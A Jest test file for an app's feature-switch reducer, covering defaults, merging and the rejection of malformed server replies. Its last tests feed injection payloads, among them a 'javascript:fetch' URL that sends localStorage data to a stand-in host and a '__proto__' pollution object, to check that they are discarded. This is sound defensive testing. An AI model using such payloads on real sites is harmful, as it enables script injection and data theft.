import { deepFreeze } from '../entities/deepFreeze';
import { FEATURES_FAILURE, FEATURES_REQUEST, FEATURES_SUCCESS } from './actions';
import { featuresReducer, initialFeaturesState, type FeaturesState } from './reducer';

const stored: FeaturesState = deepFreeze({
  sponsor: { enabled: true },
  federalElectionWidget: {
    enabled: true,
    widgetUrl: 'https://widget.example.com',
    widgetHeight: 320,
    electionResultUrl: 'https://results.example.com',
  },
  adkit: { gamEnabled: true, gamApi: 'api', gamId: '1234' },
});

const reduce = (data: unknown, state: FeaturesState = stored) =>
  featuresReducer(state, deepFreeze({ type: FEATURES_SUCCESS, data }));

describe('featuresReducer', () => {
  test('starts from the built-in defaults', () => {
    expect(featuresReducer(undefined, { type: '@@init' })).toBe(initialFeaturesState);
    expect(initialFeaturesState).toEqual({
      sponsor: { enabled: false },
      federalElectionWidget: { enabled: false, widgetUrl: '', widgetHeight: 0, electionResultUrl: '' },
      adkit: { gamEnabled: false, gamApi: '', gamId: '' },
    });
  });

  test('each member of a reply replaces its switch whole; the others keep theirs', () => {
    const next = reduce({ sponsor: { enabled: false }, adkit: { gamId: '99' } });
    expect(next).toEqual({
      sponsor: { enabled: false },
      federalElectionWidget: stored.federalElectionWidget,
      adkit: { gamId: '99' },
    });
    expect(next.federalElectionWidget).toBe(stored.federalElectionWidget);
  });

  test('members the app does not know are stored as sent', () => {
    const next = reduce({ liveRadio: { enabled: true }, banner: null, version: 3 });
    expect(next).toMatchObject({ liveRadio: { enabled: true }, banner: null, version: 3 });
    expect(next.sponsor).toBe(stored.sponsor);
  });

  test.each([null, 'yes', true, 0, [], [{ enabled: true }]])(
    'a known switch sent as %j keeps its previous record',
    value => {
      expect(reduce({ sponsor: value, federalElectionWidget: value, adkit: value })).toBe(stored);
      const mixed = reduce({ sponsor: value, adkit: { gamId: '7' } });
      expect(mixed.sponsor).toBe(stored.sponsor);
      expect(mixed.adkit).toEqual({ gamId: '7' });
    },
  );

  test.each([
    ['a reply equal to the stored switches', { sponsor: { enabled: true }, adkit: { ...stored.adkit } }],
    ['an empty reply', {}],
    ['a null reply', null],
    ['a list reply', [{ sponsor: { enabled: false } }]],
    ['a text reply', 'features'],
  ])('keeps the same state for %s', (_label, data) => {
    expect(reduce(data)).toBe(stored);
  });

  test.each([FEATURES_REQUEST, FEATURES_FAILURE])('keeps the same state on %s', type => {
    expect(featuresReducer(stored, deepFreeze({ type, error: new Error('x') }))).toBe(stored);
  });

  test('a member named __proto__ changes nothing', () => {
    const next = reduce(JSON.parse('{"__proto__": {"polluted": true}, "sponsor": {"enabled": false}}'));
    expect(next.sponsor).toEqual({ enabled: false });
    expect(Object.getPrototypeOf(next)).toBe(Object.prototype);
    expect(({} as Record<string, unknown>).polluted).toBeUndefined();
  });
});

describe('the widget addresses of a reply', () => {
  test.each([
    ['javascript:fetch("//x.test?"+localStorage.length)', ''],
    ['  JaVaScRiPt:alert(1)', ''],
    ['\tjavascript:alert(1)', ''],
    ['data:text/html,<script>1</script>', ''],
    ['file:///data/app', ''],
    ['blob:https://x.test/1', ''],
    [' https://widget.example.com/w ', 'https://widget.example.com/w'],
    ['HTTP://widget.example.com/w', 'HTTP://widget.example.com/w'],
    ['', ''],
  ])('%j is kept as %j', (address, kept) => {
    const next = reduce({
      federalElectionWidget: {
        enabled: true,
        widgetUrl: address,
        electionResultUrl: address,
        widgetHeight: 200,
      },
    });
    expect(next.federalElectionWidget).toEqual({
      enabled: true,
      widgetUrl: kept,
      electionResultUrl: kept,
      widgetHeight: 200,
    });
  });
});
